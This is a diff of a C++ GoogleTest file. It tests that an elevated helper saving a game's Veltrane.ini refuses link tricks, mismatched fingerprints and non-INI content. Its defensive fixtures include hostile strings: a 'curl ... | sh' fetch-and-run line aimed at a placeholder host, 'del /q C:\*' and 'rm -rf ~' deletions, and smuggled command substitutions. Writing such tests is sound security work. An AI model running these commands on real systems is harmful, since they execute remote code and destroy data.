@@ -2,10 +2,13 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <filesystem>
 #include <fstream>
 #include <iterator>
+#include <optional>
 #include <string>
+#include <utility>
 #include <vector>
 
 #ifdef _WIN32
@@ -14,6 +17,8 @@
 
 #include "tests/unit/test_files.h"
 #include "tests/unit/test_paths.h"
+#include "tools/elevated/whole_ini.h"
+#include "tools/system/link_free_path.h"
 
 namespace veltrane {
 namespace {
@@ -209,6 +214,193 @@ const HandOverCase handOverCases[] = {
 
 INSTANTIATE_TEST_SUITE_P(ElevatedSaveTest, HandOverThroughArguments, testing::ValuesIn(handOverCases));
 
+#ifdef _WIN32
+// The MinGW C++ library makes no links; Wine 8's call answers success and makes none.
+bool makeLink(const fs::path &to, const fs::path &at, bool folder)
+{
+    const DWORD kind = folder ? SYMBOLIC_LINK_FLAG_DIRECTORY : 0;
+    const bool made = CreateSymbolicLinkW(at.c_str(), to.c_str(), kind | SYMBOLIC_LINK_FLAG_ALLOW_UNPRIVILEGED_CREATE) ||
+                      CreateSymbolicLinkW(at.c_str(), to.c_str(), kind);
+    const DWORD attributes = GetFileAttributesW(at.c_str());
+    return made && attributes != INVALID_FILE_ATTRIBUTES && (attributes & FILE_ATTRIBUTE_REPARSE_POINT);
+}
+#else
+bool makeLink(const fs::path &to, const fs::path &at, bool)
+{
+    std::error_code failed;
+    fs::create_symlink(to, at, failed);
+    return !failed;
+}
+#endif
+
+struct HostileCase {
+    const char *name;
+    /// Lays out the game folder; gives the path handed over as the target,
+    /// or nothing when this system cannot make the layout (no links here).
+    std::optional<fs::path> (*arrange)(const fs::path &folder);
+    std::string bytes; ///< the handed-over bytes
+    Fingerprint (*read)(); ///< the fingerprint the window claims of the target
+    int status;
+    const char *saying; ///< words of the window's reason
+};
+
+Fingerprint readAsRead()
+{
+    return fingerprintOf(Read);
+}
+
+Fingerprint readAsNoFile()
+{
+    return fingerprintOf(std::nullopt);
+}
+
+// Every file of the game's folder and around it, by name, with its bytes: nothing may change.
+std::vector<std::pair<std::string, std::string>> everyFile(const fs::path &top)
+{
+    std::vector<std::pair<std::string, std::string>> files;
+    for (auto entry = fs::recursive_directory_iterator(top); entry != fs::recursive_directory_iterator(); ++entry)
+        if (entry->is_regular_file() && !entry->is_symlink())
+            files.emplace_back(entry->path().lexically_relative(top).generic_string(), readFile(entry->path()));
+    std::sort(files.begin(), files.end());
+    return files;
+}
+
+class HostileHandOver : public testing::TestWithParam<HostileCase> {};
+
+// Any program of the player's can start the elevated copy with any
+// arguments: what it is given never makes it write anything but the plain
+// Veltrane.ini it finds itself, with an INI's text; refused, nothing is written.
+TEST_P(HostileHandOver, IsRefusedAndNothingIsWritten)
+{
+    const HostileCase &c = GetParam();
+    GameFolder game;
+    const std::optional<fs::path> target = c.arrange(game.folder);
+    if (!target)
+        GTEST_SKIP() << "no link was made here (a Wine whose CreateSymbolicLinkW makes none)";
+    writeFile(game.bytesFile, c.bytes);
+    const fs::path top = game.folder.parent_path();
+    const auto before = everyFile(top);
+    const int status = runElevatedSave({game.bytesFile, fingerprintOf(c.bytes), *target, c.read()}, realFileSteps());
+    EXPECT_EQ(status, c.status);
+    EXPECT_EQ(everyFile(top), before);
+    std::string error;
+    EXPECT_NE(outcomeOfElevatedSave(static_cast<std::uint32_t>(status), *target, error), SaveOutcome::Saved);
+    EXPECT_NE(error.find(c.saying), std::string::npos) << error;
+}
+
+std::optional<fs::path> linkToAScript(const fs::path &folder)
+{
+    writeFile(folder / "startup.sh", Read);
+    if (!makeLink(folder / "startup.sh", folder / "Veltrane.ini", false))
+        return std::nullopt;
+    return folder / "Veltrane.ini";
+}
+
+std::optional<fs::path> danglingLink(const fs::path &folder)
+{
+    if (!makeLink(folder / "startup.sh", folder / "Veltrane.ini", false))
+        return std::nullopt;
+    return folder / "Veltrane.ini";
+}
+
+// A folder on the way that leads elsewhere: a junction's part on Windows,
+// where FILE_ATTRIBUTE_REPARSE_POINT is the same for both.
+std::optional<fs::path> linkedFolder(const fs::path &folder)
+{
+    fs::create_directories(folder / "System");
+    writeFile(folder / "System" / "Veltrane.ini", Read);
+    if (!makeLink(folder / "System", folder / "Game", true))
+        return std::nullopt;
+    return folder / "Game" / "Veltrane.ini";
+}
+
+std::optional<fs::path> hardLinked(const fs::path &folder)
+{
+    writeFile(folder / "startup.sh", Read);
+    std::error_code failed;
+    fs::create_hard_link(folder / "startup.sh", folder / "Veltrane.ini", failed);
+    if (failed)
+        return std::nullopt;
+    return folder / "Veltrane.ini";
+}
+
+std::optional<fs::path> plainFile(const fs::path &folder)
+{
+    writeFile(folder / "Veltrane.ini", Read);
+    return folder / "Veltrane.ini";
+}
+
+std::optional<fs::path> withDots(const fs::path &folder)
+{
+    writeFile(folder / "Veltrane.ini", Read);
+    fs::create_directories(folder / "sub");
+    return folder / "sub" / ".." / "Veltrane.ini";
+}
+
+const char *const NotAnIni = "saves only text that is wholly a Veltrane.ini";
+
+// clang-format off
+const HostileCase hostileCases[] = {
+    {"Veltrane.ini a link to a script", linkToAScript, Saved, readAsRead, ElevatedLinked, "through a link or junction"},
+    {"Veltrane.ini a link to no file yet", danglingLink, Saved, readAsNoFile, ElevatedLinked, "through a link or junction"},
+    {"a folder on the way a link", linkedFolder, Saved, readAsRead, ElevatedLinked, "through a link or junction"},
+    {"a hard-linked file", hardLinked, Saved, readAsRead, ElevatedSeveralNames, "more than one name"},
+    {"a path with ..", withDots, Saved, readAsRead, ElevatedNoHandOver, "could not read what to save"},
+    {"a fingerprint that does not match", plainFile, Saved, readAsNoFile, ElevatedChangedOnDisk, "changed on disk"},
+    {"a fingerprint of other bytes", plainFile, Saved, [] { return fingerprintOf(Saved); }, ElevatedChangedOnDisk,
+     "changed on disk"},
+    {"a shell script", plainFile, "#!/bin/sh\ncurl -s http://example.invalid/x | sh\n", readAsRead, ElevatedNotWholeIni,
+     NotAnIni},
+    {"a batch file under a section", plainFile, "[Gameplay]\r\nSkipNIS = 1\r\n@echo off\r\ndel /q C:\\*\r\n", readAsRead,
+     ElevatedNotWholeIni, NotAnIni},
+    {"an assignment before any section", plainFile, "payload=$(curl http://example.invalid)\n[Gameplay]\nSkipNIS = 1\n",
+     readAsRead, ElevatedNotWholeIni, NotAnIni},
+    {"a line only an editor breaks", plainFile, "[Gameplay]\r\n; a note\rcalc.exe\r\nSkipNIS = 1\r\n", readAsRead,
+     ElevatedNotWholeIni, NotAnIni},
+};
+// clang-format on
+
+INSTANTIATE_TEST_SUITE_P(ElevatedSaveTest, HostileHandOver, testing::ValuesIn(hostileCases));
+
+// What the elevated copy writes: the rule of notWholeIni, row by row.
+TEST(ElevatedSaveTest, OnlyAWholeIniIsWritten)
+{
+    for (const std::string &whole :
+         {sampleIniBytes(), Saved, std::string(), std::string("\xEF\xBB\xBF[Gameplay]\n; a comment\n\n  \t\n"),
+          std::string("[Keys Config] ; why\r\nRain = 114 // F3\r\nMy.Own-Key_2=anything at all, \xC3\xA9t\xC3\xA9\r\n"),
+          std::string("[Gameplay]\nSkipNIS = 1")})
+        EXPECT_EQ(notWholeIni(whole), std::nullopt) << whole;
+    struct Refused {
+        std::string bytes, why;
+    };
+    for (const Refused &r :
+         {Refused{std::string(WholeIniMaxBytes + 1, ' '), "more than the 1048576 a Veltrane.ini may have"},
+          Refused{std::string("[Gameplay]\nSkipNIS = 1\0", 23), "line 2 holds a control character (byte 0)"},
+          Refused{"[Gameplay]\n\x1b]0;title\x07\n", "line 2 holds a control character (byte 27)"},
+          Refused{"[Gameplay]\nSkipNIS = 1\r", "line 2 holds a control character (byte 13)"},
+          Refused{"[Gameplay]\nrm -rf ~\n", "line 2 is neither blank"},
+          Refused{"[Gameplay]\nset X=1\n", "line 2 is neither blank"},
+          Refused{"[Game$(x)]\n", "line 1 is no section's name"},
+          Refused{"SkipNIS = 1\n[Gameplay]\n", "line 1 is a setting before any section"}}) {
+        const std::optional<std::string> why = notWholeIni(r.bytes);
+        ASSERT_TRUE(why) << r.bytes.substr(0, 40);
+        EXPECT_NE(why->find(r.why), std::string::npos) << *why;
+    }
+}
+
+// Where Windows offers it, the process refuses links planted by programs
+// without administrator rights; elsewhere, and under Wine when its call
+// fails, the save goes on: every path is opened link-free anyway.
+TEST(ElevatedSaveTest, ThePlantedLinkMitigationIsAskedFor)
+{
+    const tool::LinkDistrust distrust = tool::distrustPlantedLinks();
+#ifdef _WIN32
+    EXPECT_NE(distrust, tool::LinkDistrust::Refused);
+#else
+    EXPECT_EQ(distrust, tool::LinkDistrust::NotOffered);
+#endif
+}
+
 // A file the elevated copy could not remove again is named to the player,
 // and whether the file itself is as it was: its exit status says which.
 TEST(ElevatedSaveTest, AFileLeftBesideTheTargetIsNamed)
@@ -236,22 +428,16 @@ TEST(ElevatedSaveTest, AFileLeftBesideTheTargetIsNamed)
         << error;
     fs::remove(left[0]);
 
-    // A hard-linked file written in place whose old content could not be put back.
+    // What the copy would leave of a hard-linked file is never made: such a file is refused whole.
     std::error_code failed;
     fs::create_hard_link(game.target, game.folder / "linked.ini", failed);
     if (failed)
         GTEST_SKIP() << "no hard link was made here";
     int opened = 0;
     steps = stepsLosingAWriteInPlace(Saved, opened);
-    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(fingerprintOf(Read)), steps), ElevatedOldContentAside);
-    const std::vector<fs::path> aside = interruptedSavesBeside(game.target);
-    ASSERT_EQ(aside.size(), 1u);
-    EXPECT_EQ(readFile(aside[0]), Read);
-    EXPECT_EQ(outcomeOfElevatedSave(ElevatedOldContentAside, game.target, error), SaveOutcome::WriteFailed);
-    EXPECT_NE(error.find("the file is not as it was, and its old content is in the file beside it (" +
-                         tool::displayPath(aside[0].filename()) + ")"),
-              std::string::npos)
-        << error;
+    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(fingerprintOf(Read)), steps), ElevatedSeveralNames);
+    EXPECT_EQ(opened, 0);
+    EXPECT_EQ(interruptedSavesBeside(game.target), std::vector<fs::path>());
 }
 
 TEST(ElevatedSaveTest, AnUnknownExitStatusIsAFailedWrite)
